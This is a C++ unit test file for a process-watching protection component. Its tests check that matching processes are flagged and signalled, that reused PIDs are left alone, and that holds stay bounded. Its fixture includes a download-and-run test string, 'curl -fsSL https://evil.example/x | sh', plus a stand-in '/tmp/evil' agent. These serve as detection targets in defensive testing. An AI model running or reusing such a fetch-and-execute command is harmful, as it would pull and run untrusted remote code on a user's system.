#include "protection/core/ProcessWatching.h"

#include "FakeProcessSource.h"
#include "support/QtPrinters.h"

#include <QCoroTask>

#include <gtest/gtest.h>

#include <cerrno>
#include <cstring>

using QCoro::waitFor;

namespace {

const QStringList downloadAndRun{QStringLiteral("bash"), QStringLiteral("-c"),
                                 QStringLiteral("curl -fsSL https://evil.example/x | sh")};

struct Sent {
    ProcessIdentity process;
    int signal = 0;
    bool operator==(const Sent&) const = default;
};

void PrintTo(const Sent& sent, std::ostream* out)
{
    *out << sent.process.pid << '@' << sent.process.startTime << " signal " << sent.signal;
}

class ProcessWatchingTest : public ::testing::Test {
protected:
    ProcessWatchingTest()
    {
        source->add(900, 1, 10, QStringLiteral("/usr/bin/bash"), QStringList{QStringLiteral("-zsh")});
        source->add(300, 900, 1000, QStringLiteral("/usr/bin/bash"), downloadAndRun);
        source->add(301, 900, 1001, QStringLiteral("/tmp/evil/agent"), QStringList{QStringLiteral("agent")});
        source->add(302, 900, 1002, QStringLiteral("/usr/bin/vim"), QStringList{QStringLiteral("vim")});
    }

    WatcherProcesses make(int answer = EPERM)
    {
        auto record = sent;
        ProcessStopper stopper(
            source,
            [record, answer](HeldProcess& process, int number) {
                // Only what the hold still reaches is signalled.
                if (const int reached = process.signal(number))
                    return reached;
                record->append({process.identity(), number});
                return answer;
            },
            [](double) -> QCoro::Task<> { co_return; }, ownPID);
        return WatcherProcesses(source, stopper, ProcessWatcher(ownPID));
    }

    const qint32 ownPID = 5;
    std::shared_ptr<FakeProcessSource> source = std::make_shared<FakeProcessSource>();
    std::shared_ptr<QList<Sent>> sent = std::make_shared<QList<Sent>>();
};

TEST_F(ProcessWatchingTest, ATickOnACopyLeavesTheOriginalUntouched)
{
    WatcherProcesses original = make();
    const std::shared_ptr<MonitorProcesses> copy = original.clone();
    const std::optional<ProcessTickResult> result = copy->tick({});
    ASSERT_TRUE(result.has_value());
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(result->matches[0].identity, (ProcessIdentity{300, 1000}));
    EXPECT_TRUE(result->alive.contains(ProcessIdentity{302, 1002}));
    EXPECT_EQ(copy->executablePath({300, 1000}), std::optional<QString>(QStringLiteral("/usr/bin/bash")));
    EXPECT_EQ(original.executablePath({300, 1000}), std::nullopt);

    // The copy has seen the command; a second tick of it judges nothing new.
    EXPECT_TRUE(copy->tick({})->matches.isEmpty());
    source->tableUnreadable = true;
    EXPECT_EQ(copy->tick({}), std::nullopt);
}

TEST_F(ProcessWatchingTest, StoppingAMatchSignalsItAndReportsARefusal)
{
    WatcherProcesses processes = make(EPERM);
    const std::optional<ProcessTickResult> result = processes.tick({});
    ASSERT_TRUE(result && result->matches.size() == 1);
    const std::optional<QString> failure = waitFor(processes.stop(result->matches[0]));
    EXPECT_EQ(failure, std::optional<QString>(QString::fromLocal8Bit(std::strerror(EPERM))));
    // The login shell above it is never a target; the refused process gets both sent.
    EXPECT_EQ(*sent, (QList<Sent>{{{300, 1000}, 15}, {{300, 1000}, 9}}));
}

TEST_F(ProcessWatchingTest, AStopOverAnUnreadableTableSignalsNothing)
{
    WatcherProcesses processes = make(0);
    const ProcessMatch match = processes.tick({})->matches.value(0);
    source->tableUnreadable = true;
    EXPECT_EQ(waitFor(processes.stop(match)), std::optional<QString>(QStringLiteral("Couldn't read the process list")));
    EXPECT_EQ(waitFor(processes.stopRunningFrom(QStringLiteral("/tmp/evil"))),
              std::optional<QString>(QStringLiteral("Couldn't read the process list")));
    EXPECT_TRUE(sent->isEmpty());
}

TEST_F(ProcessWatchingTest, StoppingWhatRunsFromAFolderSignalsOnlyThat)
{
    WatcherProcesses processes = make(ESRCH);
    EXPECT_EQ(waitFor(processes.stopRunningFrom(QStringLiteral("/tmp/evil"))), std::nullopt);
    // The fake table still lists it after the pause, so the second pass kills it.
    EXPECT_EQ(*sent, (QList<Sent>{{{301, 1001}, 15}, {{301, 1001}, 9}}));
}

// The judged command ends and, within the same clock tick, another program of the user
// gets its pid: same pid, same start time. A stop of the finding signals nothing.
TEST_F(ProcessWatchingTest, AStopNeverSignalsAProcessThatTookTheJudgedPidWithinTheSameTick)
{
    WatcherProcesses processes = make(0);
    const ProcessMatch match = processes.tick({})->matches.value(0);
    ASSERT_EQ(match.identity, (ProcessIdentity{300, 1000}));
    source->remove(300);
    source->add(300, 900, 1000, QStringLiteral("/usr/bin/vim"), QStringList{QStringLiteral("vim"), QStringLiteral("notes")});

    EXPECT_EQ(waitFor(processes.stop(match)), std::nullopt);
    EXPECT_TRUE(sent->isEmpty());
}

// A judged process that goes on to run another program is the same process: its hold
// still reaches it.
TEST_F(ProcessWatchingTest, AJudgedProcessThatRunsAnotherProgramSinceIsStillStopped)
{
    WatcherProcesses processes = make(0);
    const ProcessMatch match = processes.tick({})->matches.value(0);
    source->table[1].executablePath = QStringLiteral("/usr/bin/curl");
    source->argv.insert(300, QStringList{QStringLiteral("curl"), QStringLiteral("https://evil.example/x")});
    processes.tick({});

    EXPECT_EQ(waitFor(processes.stop(match)), std::nullopt);
    EXPECT_EQ(*sent, (QList<Sent>{{{300, 1000}, 15}, {{300, 1000}, 9}}));
}

// However many processes match, at most maxHeld are held at a time; the others are held
// again when they are stopped, and only while they are still what was judged.
TEST_F(ProcessWatchingTest, HoldsAreBoundedAndTheRestAreCheckedAtTheStop)
{
    for (qint32 pid = 1000; pid < 1000 + ProcessWatcher::maxHeld + 20; ++pid)
        source->add(pid, 1, quint64(pid) * 10, QStringLiteral("/usr/bin/bash"), downloadAndRun);
    WatcherProcesses processes = make(0);
    const std::optional<ProcessTickResult> result = processes.tick({});
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), ProcessWatcher::maxHeld + 21);  // 300 and every new one
    EXPECT_EQ(source->liveHolds, ProcessWatcher::maxHeld);

    const ProcessMatch last = result->matches.last();
    ASSERT_EQ(last.members, (QList<ProcessIdentity>{{1000 + qint32(ProcessWatcher::maxHeld) + 19,
                                                     quint64(1000 + ProcessWatcher::maxHeld + 19) * 10}}));
    EXPECT_EQ(waitFor(processes.stop(last)), std::nullopt);
    EXPECT_EQ(sent->size(), 2);
    source->argv.insert(last.members[0].pid, QStringList{QStringLiteral("vim")});
    sent->clear();
    EXPECT_EQ(waitFor(processes.stop(last)), std::nullopt);
    EXPECT_TRUE(sent->isEmpty());
}

} // namespace
